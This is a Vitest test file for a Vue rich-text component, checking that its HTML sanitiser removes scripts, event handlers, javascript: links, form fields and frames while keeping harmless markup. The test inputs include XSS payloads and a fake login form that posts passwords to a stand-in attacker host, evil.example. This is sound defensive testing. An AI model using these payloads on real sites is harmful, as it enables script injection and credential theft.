import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './RichText.vue'

// happy-dom answers '' from Node.prototype's nodeName getter, which the sanitiser reads; a browser
// answers by node type. Give it the browser's answer before the sanitiser caches the getter.
vi.hoisted(() => {
  const base = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName')!.get!
  Object.defineProperty(Node.prototype, 'nodeName', {
    get() {
      for (let p = Object.getPrototypeOf(this); p && p !== Node.prototype; p = Object.getPrototypeOf(p)) {
        const own = Object.getOwnPropertyDescriptor(p, 'nodeName')?.get
        if (own) return own.call(this)
      }
      return base.call(this)
    },
  })
})

const render = (html: string) => mount(RichText, { props: { html }, attachTo: document.body })

describe('rich-text view', () => {
  it.each([
    ['a script element', '<p>ok</p><script>window.__ran = true</script>', 'script'],
    ['an event handler', '<img src="/x.jpg" onerror="window.__ran = true">', 'onerror'],
    ['a javascript: address', '<a href="javascript:window.__ran=true">tap</a>', 'javascript:'],
    ['an svg onload', '<svg onload="window.__ran = true"></svg>', 'onload'],
    [
      'a password form',
      '<form action="http://evil.example/steal" method="post"><input type="password" name="p"><button>登录</button></form>',
      'form',
    ],
    ['an input of its own', '<p>卡号 <input name="card"></p>', 'input'],
    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea>', 'select'],
    ['a frame', '<iframe src="http://evil.example/"></iframe>', 'iframe'],
  ])('removes %s', (_, html, gone) => {
    const view = render(html)
    expect(view.html()).not.toContain(gone)
    expect((window as { __ran?: boolean }).__ran).toBeUndefined()
    view.unmount()
  })

  it('keeps markup and tagged pictures', () => {
    const view = render('<p><b>工会</b>新闻</p><img class="rich-img" src="/media/news/01.jpg">')
    expect(view.find('p b').text()).toBe('工会')
    const img = view.find('img.rich-img')
    expect(img.attributes('src')).toBe('/media/news/01.jpg')
    view.unmount()
  })

  it('preserves white space only where asked', () => {
    expect(mount(RichText, { props: { html: 'a', preWrap: true } }).classes()).toContain('pre-wrap')
    expect(mount(RichText, { props: { html: 'a' } }).classes()).not.toContain('pre-wrap')
  })
})
